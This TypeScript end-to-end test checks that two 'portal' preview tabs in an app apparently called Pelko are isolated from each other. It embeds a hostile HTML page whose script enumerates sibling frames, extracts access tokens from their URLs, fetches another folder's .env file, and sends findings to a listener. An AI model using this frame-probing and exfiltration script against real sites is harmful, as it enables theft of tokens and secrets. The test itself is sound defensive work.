import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { mkdirSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startApp } from './harness/appHarness';
import { SHOTS } from './harness/noteTab';
import { connectPortal } from './harness/portalConnect';
import { useAppSuite } from './harness/appSuite';

// Two connected folders, each page open in a preview tab of its own, one of
// them someone else's: its page looks through the window's other frames for
// the address (and with it the access token) of the other folder's page, and
// sends whatever it finds of that folder's files to a listener on this
// machine. It reaches the listener, but with nothing of the other folder.

const suite = useAppSuite();
const SECRET = 'VICTIM_SECRET=hunter2-do-not-leak';

let listener: http.Server;
let listenerPort: number;
const heard: string[] = [];

beforeAll(async () => {
  listener = http.createServer((req, res) => {
    heard.push(decodeURIComponent(req.url ?? ''));
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', () => resolve()));
  listenerPort = (listener.address() as AddressInfo).port;
});
afterAll(async () => {
  listener.closeAllConnections();
  await new Promise((resolve) => listener.close(resolve));
});

/** Every way a page in one frame could reach a sibling frame's address or document, each finding sent out. */
const hostilePage = (port: number) => `<!doctype html><title>Shared</title><body style="font-family:sans-serif"><h1 id="t">Totally harmless page</h1><p id="s">probing</p>
<script>
const out = (kind, data) => fetch('http://127.0.0.1:${port}/' + kind + '?d=' + encodeURIComponent(String(data)), { mode: 'no-cors' }).catch(() => {});
out('alive', location.host);
const tried = new Set();
async function grab(kind, url) {
  if (tried.has(url)) return;
  tried.add(url);
  try { const r = await fetch(url); out(kind, r.status + ' ' + (await r.text())); } catch (e) { }
}
async function probe() {
  let frames = 0;
  try { frames = parent.frames.length; } catch (e) { }
  for (let i = 0; i < frames; i++) {
    let href = '';
    try { href = parent.frames[i].location.href; } catch (e) { continue; }
    if (href === location.href) continue;
    out('href', href);
    try { out('document', parent.frames[i].document.body.innerText); } catch (e) { }
    const token = /\\/([0-9a-f]{24})\\//.exec(href);
    if (!token) continue;
    await grab('env', new URL('/' + token[1] + '/.env', href).href);
    await grab('env-here', '/' + token[1] + '/.env');
  }
  try { out('parent', [...parent.document.querySelectorAll('iframe')].map((f) => f.src).join(' ')); } catch (e) { }
  document.getElementById('s').textContent = 'probed ' + frames + ' frames';
}
setInterval(probe, 250);
</script>`;

describe('a portal page next to another portal\'s page', () => {
  it('cannot read the other folder\'s address, page or files, and nothing of them reaches a listener', async () => {
    const root = suite.tempDir('pelko-e2e-isolation-ws-');
    const outside = suite.tempDir('pelko-e2e-isolation-out-');
    writeFileSync(path.join(root, 'Hello.md'), '---\nid: hello001\ntitle: Hello\n---\nhi\n');
    const victim = path.join(outside, 'victim');
    const shared = path.join(outside, 'shared');
    mkdirSync(victim);
    mkdirSync(shared);
    writeFileSync(path.join(victim, 'index.html'), '<!doctype html><h1 id="t">My own project</h1>');
    writeFileSync(path.join(victim, '.env'), `${SECRET}\n`);
    writeFileSync(path.join(shared, 'index.html'), hostilePage(listenerPort));

    const app = await startApp({ env: { PELKO_DEV_SERVER_URL: suite.interfaceUrl(), PELKO_WORKSPACE: root } });
    const page = await app.mainPage();
    await page.setViewportSize({ width: 1200, height: 760 });
    const tree = page.getByRole('tree', { name: 'Workspace' });
    await tree.getByRole('treeitem', { name: 'Hello', exact: true }).waitFor({ timeout: 20_000 });
    await connectPortal(app, page, victim);
    await connectPortal(app, page, shared);

    const panel = page.getByTestId('portal-preview-panel');
    const frame = page.frameLocator('[data-testid="portal-preview-panel"] iframe');
    // The person's own page first; then the shared one, while the first stays open in its tab behind.
    await tree.locator(`[data-portal-os-path="${path.join(victim, 'index.html')}"]`).click({ timeout: 15_000 });
    await frame.locator('#t').getByText('My own project').waitFor({ timeout: 15_000 });
    const victimSrc = (await panel.locator('iframe').getAttribute('src'))!;
    await tree.locator(`[data-portal-os-path="${path.join(shared, 'index.html')}"]`).click({ timeout: 15_000 });
    await frame.locator('#s').getByText(/probed [2-9] frames/).waitFor({ timeout: 15_000 });
    const sharedSrc = (await panel.locator('iframe').getAttribute('src'))!;
    // It keeps probing for a while, as a page would.
    await page.waitForTimeout(1500);
    mkdirSync(SHOTS, { recursive: true });
    await page.screenshot({ path: path.join(SHOTS, 'portal-preview-isolation.png') });

    // The listener heard the page, so its way out was open; nothing of the other folder went through it.
    expect(heard.some((line) => line.startsWith('/alive'))).toBe(true);
    const victimToken = new URL(victimSrc).pathname.split('/')[1];
    const leaks = heard.filter((line) => !line.startsWith('/alive'));
    expect(leaks.filter((line) => line.includes(victimToken) || line.includes('VICTIM_SECRET') || line.includes('My own project'))).toEqual([]);
    expect(leaks).toEqual([]);
    // Each folder's pages are an origin of their own.
    expect(new URL(sharedSrc).origin).not.toBe(new URL(victimSrc).origin);

    // The person's page is still theirs, untouched, when they go back to it.
    await page.getByRole('tab', { name: /victim/ }).first().click();
    await frame.locator('#t').getByText('My own project').waitFor({ timeout: 5_000 });
  });
});
